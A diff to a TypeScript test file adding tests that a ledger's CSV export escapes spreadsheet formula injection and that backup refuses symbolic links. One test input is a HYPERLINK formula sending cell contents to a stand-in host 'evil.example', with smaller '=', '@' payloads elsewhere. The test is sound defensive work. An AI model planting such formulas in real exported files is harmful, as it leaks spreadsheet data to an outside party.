@@ -9,6 +9,7 @@ import pg from 'pg';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import type { Ledger } from '../src/ledger/ledger.js';
 import { openLedger } from '../src/ledger/open.js';
+import { csvLine } from '../src/ledger/operator.js';
 import { prune } from '../src/ledger/retention.js';
 import type { ServiceLedger } from '../src/ledger/thread.js';
 import { type Service, startService } from './helpers.js';
@@ -178,6 +179,24 @@ describe.each(backends)('the admin command on %s', (backend) => {
   );
 
   it(
+    'exports notes that a spreadsheet would run as formulas as plain text',
+    async () => {
+      await s.get('signintoapp/formula-1/tok');
+      const note = '=HYPERLINK("https://evil.example/?"&A1,"refund")';
+      expect((await admin(shared.env, 'grant', 'formula-1', '2', '--reason', note)).code).toBe(0);
+      expect((await admin(shared.env, 'adjust', 'formula-1', '-1', '--reason', '@SUM(1+1)')).code).toBe(0);
+      const exported = await admin(shared.env, 'export');
+      const lines = exported.stdout.split('\r\n').filter((l) => l.includes(',formula-1,'));
+      expect(lines.find((l) => l.includes(',grant,'))).toMatch(
+        /,2,grant,,,"'=HYPERLINK\(""https:\/\/evil\.example\/\?""&A1,""refund""\)"$/,
+      );
+      // A negative delta is a number, not a formula: it stays as it is.
+      expect(lines.find((l) => l.includes(',adjust,'))).toMatch(/,-1,adjust,,,"'@SUM\(1\+1\)"$/);
+    },
+    SLOW,
+  );
+
+  it(
     'folds old history under concurrent charges, leaving every balance and history sum as it was',
     async () => {
       const devices = Array.from({ length: 12 }, (_, i) => `fold-${i}`);
@@ -252,6 +271,21 @@ describe.each(backends)('the admin command on %s', (backend) => {
         expect(fs.existsSync(file)).toBe(true);
         const again = await admin(shared.env, 'backup', file);
         expect([again.code, again.stderr]).toEqual([1, `${file} exists already; name a new file.\n`]);
+        // A link, dangling or not, is refused, and nothing is written where it points.
+        const elsewhere = path.join(shared.dir, 'elsewhere.sqlite');
+        for (const [name, points] of [
+          ['dangling.sqlite', elsewhere],
+          ['to-copy.sqlite', file],
+        ] as const) {
+          const link = path.join(shared.dir, name);
+          fs.symlinkSync(points, link);
+          const refused = await admin(shared.env, 'backup', link);
+          expect([refused.code, refused.stderr]).toEqual([
+            1,
+            `${link} is a symbolic link; name a new file, not a link.\n`,
+          ]);
+        }
+        expect(fs.existsSync(elsewhere)).toBe(false);
       },
       SLOW,
     );
@@ -268,4 +302,28 @@ describe.each(backends)('the admin command on %s', (backend) => {
       SLOW,
     );
   }
+});
+
+describe('CSV cells', () => {
+  const entry = { entryId: 'e1', createdAt: 0, delta: -1, reason: 'adjust', state: null, refersTo: null };
+  it.each([
+    ['=1+1', `"'=1+1"`],
+    ['+1', `"'+1"`],
+    ['-1+2', `"'-1+2"`],
+    ['@cmd', `"'@cmd"`],
+    ['\tindented', `"'\tindented"`],
+    ['\rreturn', `"'\rreturn"`],
+    ['plain, with "quotes"', '"plain, with ""quotes"""'],
+    ['a = b', 'a = b'],
+  ])('writes the note %j as %s, and numbers as numbers', (note, cell) => {
+    expect(csvLine({ ...entry, deviceId: 'd', note })).toBe(
+      `e1,d,1970-01-01T00:00:00.000Z,-1,adjust,,,${cell}\r\n`,
+    );
+  });
+
+  it('keeps a device id that starts with a dash as text', () => {
+    expect(csvLine({ ...entry, deviceId: '-5', note: null })).toBe(
+      `e1,"'-5",1970-01-01T00:00:00.000Z,-1,adjust,,,\r\n`,
+    );
+  });
 });
